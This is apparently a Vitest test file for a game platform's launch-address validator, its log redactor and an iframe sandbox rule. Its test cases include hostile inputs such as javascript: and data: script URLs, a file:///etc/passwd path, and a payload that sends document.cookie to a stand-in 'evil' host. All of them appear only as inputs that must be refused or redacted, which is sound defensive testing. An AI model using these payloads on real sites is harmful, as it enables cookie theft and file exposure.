import { describe, expect, it } from "vitest";
import { gameFrameSandbox, launchAddress, launchAddressForLog } from "./launch_address";

describe("the launch address rule", () => {
  const local = { allowsPlainHttp: true };
  const production = { allowsPlainHttp: false };

  it.each([
    ["https", "https://games.example/play?token=t", production, true],
    ["https in the local environment", "https://games.example/play", local, true],
    ["plain http in the local environment", "http://games.pellion.localhost:8080/play", local, true],
    ["plain http outside it", "http://games.example/play", production, false],
    ["a script address", "javascript:window.__hit=1", local, false],
    ["a script address dressed as http", "javascript://games.example/%0Awindow.__hit=1", local, false],
    ["a data page", "data:text/html,<script>window.__hit=1</script>", local, false],
    ["a blob", "blob:https://games.example/0b7e", local, false],
    ["a file", "file:///etc/passwd", local, false],
    ["a relative address", "/play?token=t", local, false],
    ["a scheme-relative address", "//games.example/play", local, false],
    ["malformed", "https://", local, false],
    ["empty", "", local, false],
    ["blank", "   ", local, false],
    ["not a string", 42, local, false],
    ["null", null, local, false],
    ["an object", { url: "https://games.example" }, local, false],
  ])("%s: %s", (_name, value, rule, accepted) => {
    const result = launchAddress(value, rule);
    expect(result.kind).toBe(accepted ? "accepted" : "refused");
    if (result.kind === "accepted") expect(result.url.href).toBe(new URL(String(value)).href);
  });

  it.each([
    ["https://games.example/play?token=secret#t=1", "https://games.example/play"],
    ["http://games.pellion.localhost:8080/a/b?x=1", "http://games.pellion.localhost:8080/a/b"],
    ["javascript:fetch('//evil?'+document.cookie)", "javascript:…"],
    ["data:text/html;base64,PHNjcmlwdD4=", "data:…"],
    ["/play?token=secret", "(not an absolute address)"],
    [7, "(number)"],
  ])("logs %s as %s, without its query", (value, logged) => {
    expect(launchAddressForLog(value)).toBe(logged);
    expect(launchAddressForLog(value)).not.toMatch(/secret|token|cookie/);
  });

  it("sandboxes a game frame without any right to navigate the app", () => {
    const tokens = gameFrameSandbox.split(" ");
    expect(tokens).toEqual(expect.arrayContaining(["allow-scripts", "allow-forms", "allow-same-origin"]));
    expect(tokens.some((token) => token.startsWith("allow-top-navigation"))).toBe(false);
  });
});
